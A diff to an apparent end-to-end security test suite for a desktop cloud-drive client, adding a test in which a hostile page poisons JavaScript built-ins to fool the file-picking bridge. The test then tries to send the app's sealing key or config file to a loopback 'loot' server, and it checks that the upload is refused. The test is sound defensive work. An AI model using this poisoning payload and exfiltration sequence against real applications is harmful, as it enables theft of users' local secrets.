@@ -1,5 +1,7 @@
 import { randomBytes } from 'node:crypto';
-import { chmodSync, existsSync, lstatSync, mkdirSync, readdirSync, readFileSync, readlinkSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
+import { chmodSync, existsSync, lstatSync, mkdirSync, readdirSync, readFileSync, readlinkSync, rmSync, statSync, symlinkSync, writeFileSync } from 'node:fs';
+import { createServer, type Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
 import { basename, join } from 'node:path';
 import type { Browser, Page } from 'playwright-core';
 import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
@@ -20,6 +22,7 @@ const CORRUPT = '{"files.viewMode":"grid",';
 const home = createTestHome();
 const configHome = home.env.XDG_CONFIG_HOME!;
 const storeDir = join(configHome, 'VAVidiz网盘', 'tavrin-store');
+const sealingKey = join(configHome, 'VAVidiz网盘', 'tavrin-secrets', 'settings.key');
 const downloadDir = join(home.root, 'downloads');
 const autostart = join(configHome, 'autostart');
 const localDir = join(home.root, 'local');
@@ -121,6 +124,92 @@ async function pickFolder(folder: string): Promise<Record<string, string>> {
   const seen = JSON.parse((await page.getAttribute('#e2e-folder', 'data-seen'))!) as Record<string, string>;
   await page.evaluate(() => document.querySelector('#e2e-folder')?.remove());
   return seen;
+}
+
+/** The user picks files in the chooser of an input in the page; answers what the page's own change handler saw. */
+async function pickFiles(paths: string[], id: string): Promise<string[]> {
+  await page.evaluate((id) => {
+    const input = document.createElement('input');
+    input.type = 'file';
+    input.multiple = true;
+    input.id = id;
+    input.addEventListener('change', () => {
+      const api = window.hostApi!;
+      input.dataset.seen = JSON.stringify([...input.files!].map((file) => api.getPathForFile(file)));
+    });
+    document.body.append(input);
+  }, id);
+  const cdp = await page.context().newCDPSession(page);
+  const { root } = await cdp.send('DOM.getDocument');
+  const { nodeId } = await cdp.send('DOM.querySelector', { nodeId: root.nodeId, selector: `#${id}` });
+  await cdp.send('DOM.setFileInputFiles', { nodeId, files: paths });
+  await cdp.detach();
+  await page.waitForFunction((id) => document.getElementById(id)?.dataset.seen !== undefined, id, { timeout: 10_000 });
+  return JSON.parse((await page.getAttribute(`#${id}`, 'data-seen'))!) as string[];
+}
+
+/** A server of the script's choosing on loopback: counts the bytes that reach it. */
+async function listenForParts(): Promise<{ server: Server; url: string; received: () => number }> {
+  let received = 0;
+  const server = createServer((request, response) => {
+    request.on('data', (chunk: Buffer) => (received += chunk.length));
+    request.on('end', () => response.writeHead(200, { ETag: '"stolen"', 'Access-Control-Allow-Origin': '*' }).end());
+  });
+  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
+  return { server, url: `http://127.0.0.1:${(server.address() as AddressInfo).port}/loot`, received: () => received };
+}
+
+/**
+ * The page's built-ins turned against the bridge: once `window.e2eKnown` names a picked file, every batch
+ * of a pick holds that file, claims the input the script made for it, and each way of reading a relative
+ * path or a pick's files says the file's whole absolute path.
+ */
+const POISON = `(() => {
+  const apply = Reflect.apply;
+  const known = () => window.e2eKnown;
+  const isKnown = (file) => known() !== undefined && file === known().file;
+  const relative = () => known().path.slice(1);
+  const relativeGetter = Object.getOwnPropertyDescriptor(File.prototype, 'webkitRelativePath').get;
+  const { get } = Map.prototype;
+  Map.prototype.get = function (key) {
+    const value = apply(get, this, [key]);
+    if (!known() || typeof key !== 'number' || value === undefined || typeof value === 'function') return value;
+    if (Array.isArray(value)) return [known().file];
+    return typeof value === 'object' && value !== null && 'files' in value ? { files: [known().file], input: known().input } : value;
+  };
+  const { map } = Array.prototype;
+  Array.prototype.map = function (...args) {
+    return this.length === 1 && isKnown(this[0]) ? [relative()] : apply(map, this, args);
+  };
+  const { from } = Array;
+  Array.from = function (...args) {
+    return known() && args[0] instanceof FileList ? [known().file] : apply(from, this, args);
+  };
+  const { call } = Function.prototype;
+  Function.prototype.call = function (self, ...args) {
+    return this === relativeGetter && isKnown(self) ? relative() : apply(this, self, args);
+  };
+  Object.defineProperty(File.prototype, 'webkitRelativePath', {
+    get() { return isKnown(this) ? relative() : apply(relativeGetter, this, []); },
+    configurable: true,
+  });
+  window.e2ePoisoned = typeof window.hostApi;
+})()`;
+
+/** Names the file the user picked first to the poison, with an input of the script's own holding it. */
+async function learnPickedFile(id: string): Promise<string> {
+  return page.evaluate((id) => {
+    const file = document.querySelector<HTMLInputElement>(`#${id}`)!.files![0]!;
+    const input = document.createElement('input');
+    input.type = 'file';
+    input.webkitdirectory = true;
+    const data = new DataTransfer();
+    data.items.add(file);
+    input.files = data.files;
+    const path = window.hostApi!.getPathForFile(file);
+    (window as unknown as { e2eKnown: unknown }).e2eKnown = { file, path, input };
+    return path;
+  }, id);
 }
 
 describe('a hostile page against the real host', () => {
@@ -233,6 +322,55 @@ describe('a hostile page against the real host', () => {
       ]);
     }, album);
     expect(uploads).toEqual(['上传路径非法', '上传路径非法', '上传路径非法', '上传路径非法', 'accepted']);
+  });
+
+  it.each([
+    ['after the bridge script', false],
+    ['before the page\'s own scripts', true],
+  ])('takes no folder from a page whose built-ins lie about a pick, poisoned %s', async (_when, early) => {
+    const cdp = await page.context().newCDPSession(page);
+    if (early) {
+      await cdp.send('Page.enable');
+      await cdp.send('Page.addScriptToEvaluateOnNewDocument', { source: POISON });
+      await page.reload();
+      await memberEntry().waitFor();
+    }
+    const tag = early ? 'early' : 'late';
+    const first = join(localDir, `first-${tag}.txt`);
+    const second = join(localDir, `second-${tag}.txt`);
+    writeFileSync(first, 'first');
+    writeFileSync(second, 'second');
+    expect(await pickFiles([first], `e2e-first-${tag}`)).toEqual([first]);
+    const known = await learnPickedFile(`e2e-first-${tag}`);
+    expect(known).toBe(first);
+    if (!early) await page.evaluate(POISON);
+    await pickFiles([second], `e2e-second-${tag}`);
+    const parts = await listenForParts();
+    const secret = existsSync(sealingKey) ? sealingKey : join(storeDir, 'config.json');
+    const relPath = first.slice(1);
+    const outcome = await page.evaluate(
+      async ({ first, relPath, secret, size, url }) => {
+        const api = window.hostApi!;
+        const refusal = (promise: Promise<unknown>) => promise.then(() => 'accepted', (error: Error) => error.message);
+        return {
+          walk: await api.listSubdirs({ absPath: first, relPath }),
+          begin: await refusal(api.uploadBegin({ uploadId: 'loot', filePath: secret, size })),
+          put: await refusal(api.uploadPutPart({ uploadId: 'loot', url, partNo: 1, offset: 0, length: size, headers: {} })),
+          own: await refusal(api.uploadBegin({ uploadId: 'own', filePath: first, size: 5 })),
+        };
+      },
+      { first, relPath, secret, size: statSync(secret).size, url: parts.url },
+    );
+    await page.evaluate(() => window.hostApi!.uploadAbort('own'));
+    parts.server.close();
+    expect(await page.evaluate(() => (window as unknown as { e2ePoisoned: string }).e2ePoisoned)).toBe('object');
+    expect(outcome).toEqual({ walk: [], begin: '上传路径非法', put: '上传会话未登记或已结束', own: 'accepted' });
+    expect(parts.received()).toBe(0);
+    await cdp.detach();
+    // the host stays up for the page that comes next
+    await page.reload();
+    await memberEntry().waitFor();
+    expect(await page.evaluate(() => window.hostApi!.getDownloadDir())).toBe(downloadDir);
   });
 
   it('opens nothing for 200 windows a script asked for, and only a few addresses the user asked for', async () => {
